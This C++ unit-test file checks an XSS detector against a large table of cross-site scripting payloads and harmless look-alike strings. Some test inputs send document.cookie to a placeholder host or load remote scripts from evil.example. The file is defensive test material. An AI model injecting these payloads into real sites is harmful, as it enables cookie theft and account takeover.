#include "screen/xss_analyser.h"

#include <gtest/gtest.h>

#include <string>
#include <vector>

namespace kova {
namespace {

struct Case {
  std::string in;
  std::string rule;  // empty: not a finding
};

void expectAll(const std::vector<Case>& cases) {
  for (const auto& c : cases) {
    const auto f = analyseXSS(c.in);
    if (c.rule.empty()) {
      EXPECT_FALSE(f.has_value()) << "input: " << c.in << "\nrule: " << (f ? f->Rule : "")
                                  << "\nfragment: " << (f ? f->Fragment : "");
      continue;
    }
    ASSERT_TRUE(f.has_value()) << "input: " << c.in;
    EXPECT_EQ(f->Analyser, "XSS");
    EXPECT_EQ(f->Rule, c.rule) << "input: " << c.in;
    EXPECT_GT(f->Score, 0);
    EXPECT_LE(f->Fragment.size(), kMaxFragmentBytes);
    EXPECT_NE(c.in.find(f->Fragment), std::string::npos) << "input: " << c.in;
  }
}

TEST(XSSAnalyser, MarkupInText) {
  expectAll({
      {"<script>alert(1)</script>", "script element"},
      {"<SCRIPT SRC=//evil.example/x.js></SCRIPT>", "script element"},
      {"</title><script>alert(1)</script>", "script element"},
      {"<svg><script>alert(1)</script>", "script element"},
      {"use the <script src=app.js> tag", "script element"},
      {"<svg/onload=alert(1)>", "event handler"},
      {"<img src=x onerror=alert(1)//", "event handler"},  // no ">": the page's text closes it
      {"<IMG SRC=x OnErRoR=alert(1)>", "event handler"},
      {"<body\nonload=alert(1)>", "event handler"},
      {"<x onbeginEvent=alert(1)>", "event handler"},
      {"<custom-el onpointerrawupdate=alert(1)>", "event handler"},
      {"<img src=x onerror=\"&#97;lert(1)\">", "event handler"},
      {"<details open ontoggle=alert(1)>", "event handler"},
      {"<button onclick=\"doThing()\">Go</button>", "event handler"},
      {"<x onclick={alert(1)}>", "event handler"},
      {"<a href=\"javascript:alert(1)\">x</a>", "javascript url"},
      {"<a href=\"jav&#x09;ascript:alert(1)\">x</a>", "javascript url"},
      {"<a href=\" \x01javascript:alert(1)\">x</a>", "javascript url"},
      {"<a href=\"java\nscript:alert(1)\">", "javascript url"},
      {"<a href=\"JaVaScRiPt:alert(1)\">", "javascript url"},
      {"<a href=\"javascript:%61lert(1)\">", "javascript url"},
      {"<a href=\"javascript://%0aalert(1)\">", "javascript url"},
      {"<form><button formaction=javascript:alert(1)>x", "javascript url"},
      {"<math href=\"javascript:alert(1)\">CLICK</math>", "javascript url"},
      {"<math><maction actiontype=statusline xlink:href=javascript:alert(1)>x</maction></math>", "javascript url"},
      {"<a href=vbscript:msgbox(1)>", "vbscript url"},
      {"<iframe src=\"data:text/html,<script>alert(1)</script>\">", "data url"},
      {"<object data=\"data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==\">", "data url"},
      {"<embed src=\"data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+\">", "data url"},
      {"<svg><use href=\"data:image/svg+xml,<svg id=x><image href=1 onerror=alert(1) /></svg>#x\"/></svg>", "data url"},
      {"<iframe srcdoc=\"&lt;script&gt;alert(1)&lt;/script&gt;\">", "srcdoc"},
      {"<iframe src=//evil.example/>", "embedded document"},
      {"<embed src=//evil.example/x.swf>", "embedded document"},
      {"<base href=//evil.example/>", "base element"},
      {"<link rel=import href=//evil.example/x.html>", "html import"},
      {"<meta http-equiv=refresh content=\"0;url=javascript:alert(1)\">", "meta refresh"},
      {"<META HTTP-EQUIV=\"refresh\" CONTENT=\"0;url=data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg\">",
       "meta refresh"},
      {"<style>body{background:url(javascript:alert(1))}</style>", "css expression"},
      {"<div style=\"width:expression(alert(1))\">", "css expression"},
      {"<div style=\"width:ex/**/pression(alert(1))\">", "css expression"},
      {"<div style=\"width:\\65 xpression(alert(1))\">", "css expression"},
      {"<div style=\"-moz-binding:url(//evil.example/x.xml#x)\">", "css expression"},
      {"<svg><animate attributeName=href values=javascript:alert(1) /></svg>", "svg animation"},
      {"<svg><set attributeName=onmouseover to=alert(1)>", "svg animation"},
      {"<t:set attributeName=\"innerHTML\" to=\"&lt;img src=x onerror=alert(1)&gt;\">", "svg animation"},
      {"<meta http-equiv=\"refresh\" content=\"0; url=http://;url=javascript:alert(1);\">", "meta refresh"},
      {"<!--[if gte IE 4]><script>alert(1)</script><![endif]-->", "script element"},
      {"<layer src=//evil.example/x.html></layer>", "embedded document"},
      {"<style>@import '//evil.example/x.css';</style>", "style sheet"},
      {"<style>@im\\port'//evil.example/x.css';</style>", "style sheet"},
      {"<link rel=stylesheet href=//evil.example/x.css>", "style sheet"},
      {"<html:script>alert(1)</html:script>", "script element"},
      {"<meta http-equiv=Set-Cookie content=\"a=b\">", "meta set-cookie"},
      {"<feImage><set attributeName=\"xlink:href\" to=\"data:image/svg+xml;base64,PHN2Zz4=\"/>", "svg animation"},
  });
}

TEST(XSSAnalyser, MarkupThatDiffersByParser) {
  expectAll({
      // Scripting on: noscript's content is text, and its end tag ends it
      // inside what a scripting-off parser reads as an attribute.
      {"<noscript><p title=\"</noscript><img src=x onerror=alert(1)>\">", "event handler"},
      // In SVG, style holds markup; read as HTML, the img escapes the attribute.
      {"<svg></p><style><a id=\"</style><img src=1 onerror=alert(1)>\">", "event handler"},
      {"<!--<img src=\"--><img src=x onerror=alert(1)//\">", "event handler"},
      // Raw text the value opens itself holds markup in SVG or MathML.
      {"<textarea><script>alert(1)</script></textarea>", "script element"},
      {"<style><img src=x onerror=alert(1)></style>", "event handler"},
      {"<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>", "event handler"},
      {"<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>", "event handler"},
      {"<title>x<img src=x onerror=alert(1)></title>", "event handler"},
      {"<noscript><img src=x onerror=alert(1)></noscript>", "event handler"},
      // Old engines quote with backticks.
      {"<img src=`xx:xx`onerror=alert(1)>", "event handler"},
      {"<IMG SRC=`javascript:alert(\"x\")`>", "javascript url"},
  });
}

TEST(XSSAnalyser, MarkupThatRunsNothing) {
  expectAll({
      {"a < b and c > d", ""},
      {"x<3", ""},
      {"I <3 you", ""},
      {"\"Bob\" <bob@example.com>", ""},
      {"<div class=\"x\">hello</div>", ""},
      {"<b>bold</b> and <i>it</i>", ""},
      {"<a href=\"https://example.com/\">link</a>", ""},
      {"<a href=\"javascript:void(0)\">menu</a>", ""},
      {"List<Object> items = new ArrayList<>();", ""},
      {"Map<String, Object> m;", ""},
      {"if (a<b && c>d) return;", ""},
      {"<!-- <script>alert(1)</script> -->", ""},
      {"<scr\0ipt>alert(1)</script>", ""},  // NUL makes it another name
      {"< script>alert(1)</script>", ""},
      {"<iframe>", ""},
      {"<img src=cat.png alt=\"a cat\">", ""},
      {"<p onclick=>", ""},
      {"<Button onClick={() => setOpen(true)}>Open</Button>", ""},
      {"<button onClick={handleClick}>", ""},
      {"<a online>x</a>", ""},
      {"upload done, click on error", ""},
  });
}

TEST(XSSAnalyser, AttributeBreakouts) {
  expectAll({
      {"\" onmouseover=\"alert(1)", "event handler"},
      {"\" autofocus onfocus=alert(1) x=\"", "event handler"},
      {"' onfocus='alert(1)' autofocus='", "event handler"},
      {"x onmouseover=alert(1)", "event handler"},
      {"x style=x:expression(alert(1))", "css expression"},
      {"\"><img src=x onerror=alert(1)>", "event handler"},
      {"'><svg/onload=alert(1)>", "event handler"},
      // a handler that does nothing, or words that only look like one
      {"\" onmouseover=\"x", ""},
      {"He said \"hello\" and left", ""},
      {"set online=yes", ""},
      {"a=1&b=2", ""},
  });
}

TEST(XSSAnalyser, URLAttributeStart) {
  expectAll({
      {"javascript:alert(1)", "javascript url"},
      {"  JAVASCRIPT:alert(document.domain)", "javascript url"},
      {"java\tscript:alert(1)", "javascript url"},
      {"&#106;avascript:alert(1)", "javascript url"},
      {"javascript&colon;alert(1)", "javascript url"},
      {"javascript:alert&lpar;1&rpar;", "javascript url"},
      {"\"javascript:alert(1)\">click", "javascript url"},
      {"feed:javascript:alert(1)", "javascript url"},
      {"vbscript:msgbox(\"x\")", "vbscript url"},
      {"data:text/html,<b>hi</b>", "data url"},
      {"data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==", "data url"},
      {"I love javascript: it's fun", ""},
      {"javascript:void(0)", ""},
      {"javascript:", ""},
      {"https://example.com/?a=1&b=2", ""},
      {"mailto:bob@example.com", ""},
      {"data:image/png;base64,iVBORw0KGgo=", ""},
      {"see [my site](javascript:alert(1)) for more", "markdown link"},
      {"see [my site](https://example.com/a_(b)) for more", ""},
      {"price: 5$ total, time 10:30", ""},
  });
}

TEST(XSSAnalyser, ScriptStringBreakouts) {
  expectAll({
      {"'-alert(1)-'", "js string breakout"},
      {"\";alert(1);//", "js string breakout"},
      {"'+alert(1)+'", "js string breakout"},
      {"\\';alert(1)//", "js string breakout"},
      {"');alert(1);//", "js string breakout"},
      {"';top['al'+'ert'](1);//", "js string breakout"},
      {"';window['ale'+'rt'](1)//", "js string breakout"},
      {"'-(alert)(1)-'", "js string breakout"},
      {"'-alert?.()-'", "js string breakout"},
      {"';alert`1`//", "js string breakout"},
      {"';[1].find(alert)//", "js string breakout"},
      {"';eval(atob('YWxlcnQoMSk='));//", "js string breakout"},
      {"';Function('alert(1)')();//", "js string breakout"},
      {"';setTimeout('alert(1)');//", "js string breakout"},
      {"';constructor.constructor('alert(1)')();//", "js string breakout"},
      {"';new Function('alert(1)')();//", "js string breakout"},
      {"';import('//evil.example/x.js');//", "js string breakout"},
      {"';location='//evil.example/'+document.cookie;//", "js string breakout"},
      {"'+document.cookie+'", "js string breakout"},
      {"';fetch('//x?'+document.cookie);//", "js string breakout"},
      {"';if(1)alert(1);//", "js string breakout"},
      {"\n';alert(1)//", ""},  // a string never spans lines: a syntax error
      {"${alert(1)}", "template substitution"},
      {"`;alert(1);//", "template substitution"},
      {"</script><script>alert(1)</script>", "script element"},
      // prose and data: the quote is followed by a word, or nothing calls
      {"O'Reilly", ""},
      {"it's a test (really)", ""},
      {"I'm (not) sure", ""},
      {"Rock 'n' roll (live)", ""},
      {"dogs', cats (etc)", ""},
      {"He said \"hello\" and left (quickly)", ""},
      {"{\"a\":\"b\",\"c\":[1,2]}", ""},
      {"5'10\" tall (178 cm)", ""},
      {"`${user.name}`", ""},
      {"${7*7}", ""},
      {"'; x = 1; //", ""},
      {"'-a', '--annotate',  action='store_true',", ""},
      {"See :func:`.Mock.reset_mock()` and `(key, value)` pairs", ""},
  });
}

// A script string the page writes into the document reaches the HTML
// parser with its escapes decoded: \x3c is "<" there.
TEST(XSSAnalyser, MarkupWrittenWithScriptEscapes) {
  expectAll({
      {"\\x3cimg src=x onerror=alert(1)\\x3e", "event handler"},
      {"\\u003cscript\\u003ealert(1)\\u003c/script\\u003e", "script element"},
      {"\\74svg/onload=alert(1)\\76", "event handler"},
      {"\\u{3c}img src onerror=alert(1)>", "event handler"},
      {"\\x3ca href=\\x22javascript:alert(1)\\x22\\x3ex\\x3c/a\\x3e", "javascript url"},
      {"\\x27;alert(1)//", "script code"},
      {"\\u0027-alert(1)-\\u0027", "script code"},
      // Escapes that decode to nothing that runs.
      {"\\x3cb\\x3ebold\\x3c/b\\x3e", ""},
      {"C:\\x64\\users\\new", ""},
      {"\\u00e9t\\u00e9 \\x41BC", ""},
      {"printf(\"%d\\n\", x); /* \\x41 */", ""},
      {"\\1 and \\2 (back references)", ""},
  });
}

TEST(XSSAnalyser, ScriptCode) {
  expectAll({
      {"alert(1)", "script code"},
      {"alert`1`", "script code"},
      {"al\\u0065rt(1)", "script code"},
      {"\\u{61}lert(1)", "script code"},
      {"eval(location.hash.slice(1)", "script code"},
      {"top['al\\145rt'](1)", "script code"},
      {"top[8680439..toString(30)](1)", "script code"},
      {"[1].find(alert)", "script code"},
      {"a=alert,a(1)", "script code"},
      {"alert&#x28;1&#x29", "script code"},
      {"prompt(1);>", "script code"},  // the ">" closes an unquoted handler attribute
      {"onerror=alert;throw 1", "script code"},
      {"setTimeout('alert(1)')", "script code"},
      {"(alert)(1)", "script code"},
      {"eval(atob('YWxlcnQoMSk='))", "script code"},
      {"eval(location.hash.slice(1))", "script code"},
      {"top['alert'](1)", "script code"},
      {"[].constructor.constructor('alert(1)')()", "script code"},
      {"window.location='//evil.example/?'+document.cookie", "script code"},
      {"document.body.innerHTML=name", "script code"},
      // code in a forum post: a plain key, a method definition, a variable
      // named like a sink, Python's eval of a variable, a Markdown link
      {"handlers[name](event)", ""},
      {"if info['detect'](header):", ""},
      {"constructor() { super(); }", ""},
      {"self.action = \"store\"", ""},
      {"location = file.tell()", ""},
      {"return eval(expr, globals, locals)", ""},
      {"key = input(prompt)", ""},
      {"run(callback, onerror=onerror)", ""},
      {"[`gitlab.gnome.org`](https://gitlab.gnome.org/GNOME/librsvg) instead.", ""},
      {"online=yes", ""},
      {"(a)(b) and (i)(ii)", ""},
      {"f = open(\"data.txt\")", ""},
      {"write(fd, buf, len);", ""},
      {"fetch('/api/items').then(r => r.json())", ""},
      {"setTimeout(function() { done(); }, 100)", ""},
      {"print(\"hello world\")", ""},
      {"f(x) = 2x + 1", ""},
      {"sin(x)", ""},
      {"call me (maybe)", ""},
      {"alert the team (today)", ""},
      {"(555) 123-4567", ""},
      {"see section 3(b)", ""},
  });
}

TEST(XSSAnalyser, FragmentIsBounded) {
  const std::string v = "<img src=x onerror=alert(1) " + std::string(1000, 'a') + ">";
  const auto f = analyseXSS(v);
  ASSERT_TRUE(f.has_value());
  EXPECT_EQ(f->Fragment.substr(0, 7), "onerror");
  EXPECT_LE(f->Fragment.size(), kMaxFragmentBytes);
}

TEST(XSSAnalyser, HostileShapesStayLinear) {
  // Deep nesting, endless tags and attributes: each must finish (the fuzz
  // target and benchmark watch the cost).
  expectAll({
      {std::string(100000, '<'), ""},
      {std::string(50000, '(') + "alert(1)", "script code"},
      {"<a " + std::string(100000, 'b') + " onclick=alert(1)>", "event handler"},
      {[] {
         std::string s = "<a";
         for (int i = 0; i < 5000; ++i) s += " x" + std::to_string(i);
         return s + " onclick=alert(1)>";
       }(),
       "event handler"},
      {std::string(10000, '\'') + "alert(1)", ""},
      {[] {
         std::string s;
         for (int i = 0; i < 2000; ++i) s += "<svg>";
         return s + "<style><img src=x onerror=alert(1)>";
       }(),
       "event handler"},
  });
}

}  // namespace
}  // namespace kova
